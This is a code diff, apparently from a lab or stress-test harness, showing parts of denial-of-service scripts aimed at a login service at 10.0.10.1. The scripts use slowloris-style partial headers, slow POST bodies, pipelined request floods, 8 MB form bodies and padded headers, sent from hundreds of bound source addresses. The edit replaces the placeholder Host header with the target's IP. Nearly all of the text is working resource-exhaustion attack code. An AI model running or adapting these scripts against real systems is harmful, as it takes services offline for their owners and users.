@@ -82,10 +82,10 @@ hard = resource.getrlimit(resource.RLIMIT_NOFILE)[1]
 resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
 addresses = [f"10.0.10.{n}" for n in range(2, 254) if n not in (26, 27)]
 held = {a: [] for a in addresses}
-SLOW_BODY = (b"POST /login HTTP/1.1\r\nHost: x\r\nContent-Type: application/x-www-form-urlencoded\r\n"
+SLOW_BODY = (b"POST /login HTTP/1.1\r\nHost: 10.0.10.1\r\nContent-Type: application/x-www-form-urlencoded\r\n"
              b"Content-Length: 60000\r\n\r\n")
-SLOW_HEADER = b"GET /login HTTP/1.1\r\nHost: x\r\n"
-PIPELINED = b"GET /login HTTP/1.1\r\nHost: x\r\n\r\n" * 20
+SLOW_HEADER = b"GET /login HTTP/1.1\r\nHost: 10.0.10.1\r\n"
+PIPELINED = b"GET /login HTTP/1.1\r\nHost: 10.0.10.1\r\n\r\n" * 20
 def opened(address, n):
     s = socket.socket()
     s.setblocking(False)
@@ -215,7 +215,7 @@ body = b"password=" + b"x" * (8 * 1000 * 1000 - 9)
 def post(address):
     try:
         s = socket.create_connection(("10.0.10.1", 8080), timeout=30, source_address=(address, 0))
-        s.sendall(b"POST /login HTTP/1.1\r\nHost: x\r\nContent-Type: application/x-www-form-urlencoded\r\n"
+        s.sendall(b"POST /login HTTP/1.1\r\nHost: 10.0.10.1\r\nContent-Type: application/x-www-form-urlencoded\r\n"
                   b"Content-Length: %d\r\n\r\n" % len(body) + body)
         s.recv(65536)
     except OSError:
@@ -258,7 +258,7 @@ for target in "portal 80 $portal_proc" "admin 8080 $admin_proc"; do
 import resource, socket, sys, time
 hard = resource.getrlimit(resource.RLIMIT_NOFILE)[1]
 resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
-part = b"GET /login HTTP/1.1\r\nHost: x\r\nX-Pad: " + b"p" * (30 * 1024)
+part = b"GET /login HTTP/1.1\r\nHost: 10.0.10.1\r\nX-Pad: " + b"p" * (30 * 1024)
 held = []
 for n in range(100, 228):
     for _ in range(8):
